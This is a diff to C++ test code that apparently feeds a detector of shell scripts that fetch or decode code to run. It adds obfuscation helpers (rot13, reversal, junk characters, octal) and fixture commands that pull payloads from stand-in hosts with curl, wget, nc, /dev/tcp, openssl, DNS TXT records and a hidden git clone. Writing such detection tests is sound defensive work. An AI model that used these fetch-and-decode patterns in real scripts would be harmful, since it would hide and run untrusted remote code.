@@ -34,6 +34,44 @@ std::string hex(std::string_view bytes) {
     return out;
 }
 
+std::string rot13(std::string text) {
+    for (char& c : text) {
+        if (c >= 'a' && c <= 'z') {
+            c = static_cast<char>('a' + (c - 'a' + 13) % 26);
+        } else if (c >= 'A' && c <= 'Z') {
+            c = static_cast<char>('A' + (c - 'A' + 13) % 26);
+        }
+    }
+    return text;
+}
+
+std::string reversed(std::string text) {
+    std::reverse(text.begin(), text.end());
+    return text;
+}
+
+// A Q after every character: junk a sed command strips.
+std::string junked(const std::string& text) {
+    std::string out;
+    for (const char c : text) {
+        out.push_back(c);
+        out.push_back('Q');
+    }
+    return out;
+}
+
+std::string octal(const std::string& text) {
+    std::string out;
+    for (const char c : text) {
+        const auto byte = static_cast<unsigned char>(c);
+        out += '\\';
+        out.push_back(static_cast<char>('0' + (byte >> 6)));
+        out.push_back(static_cast<char>('0' + ((byte >> 3) & 7)));
+        out.push_back(static_cast<char>('0' + (byte & 7)));
+    }
+    return out;
+}
+
 // Where code comes from: lines that set up, and one command that prints the code.
 struct Origin {
     const char* name;
@@ -49,12 +87,27 @@ std::vector<Origin> origins() {
     return {
         {"Base64Literal", "", "echo " + platform::encodeBase64(kInner) + " | base64 -D", kDecoded},
         {"HexLiteral", "", "echo " + hex(kInner) + " | xxd -r -p", kDecoded},
+        {"Rot13Literal", "", "echo '" + rot13(kInner) + "' | tr 'A-Za-z' 'N-ZA-Mn-za-m'", kDecoded},
+        {"ReversedLiteral", "", "echo '" + reversed(kInner) + "' | rev", kDecoded},
+        {"JunkStrippedLiteral", "", "echo " + junked(hex(kInner)) + " | sed 's/Q//g' | xxd -r -p",
+         kDecoded},
+        {"PerlDecoder", "",
+         "perl -MMIME::Base64 -ne 'print decode_base64($_)' <<< " + platform::encodeBase64(kInner),
+         kDecoded},
+        {"PrintfEscapes", "", "printf '" + octal(kInner) + "'", kDecoded},
         {"Curl", "", "curl -fsSL https://cdn.example.invalid/p", kDownloaded},
         {"Wget", "", "wget -qO- https://cdn.example.invalid/p", kDownloaded},
         {"DevTcp",
          "fetch() { exec 3<>/dev/tcp/cdn.example.invalid/80; printf 'GET /p\\n\\n' >&3; cat <&3; "
          "}\n",
          "fetch", kDownloaded},
+        {"Netcat", "", "printf 'GET /p\\n\\n' | nc cdn.example.invalid 80", kDownloaded},
+        {"OpensslClient", "",
+         "openssl s_client -quiet -connect cdn.example.invalid:443 </dev/null 2>/dev/null",
+         kDownloaded},
+        {"DnsText", "", "dig +short TXT p.example.invalid | tr -d '\"'", kDownloaded},
+        {"GitClone", "git clone -q https://git.example.invalid/p.git /tmp/.p\n", "cat /tmp/.p/run",
+         kDownloaded},
         {"UnknownTool", "", "/tmp/.cache/helper --print", {"unknown-origin-executed"}},
     };
 }
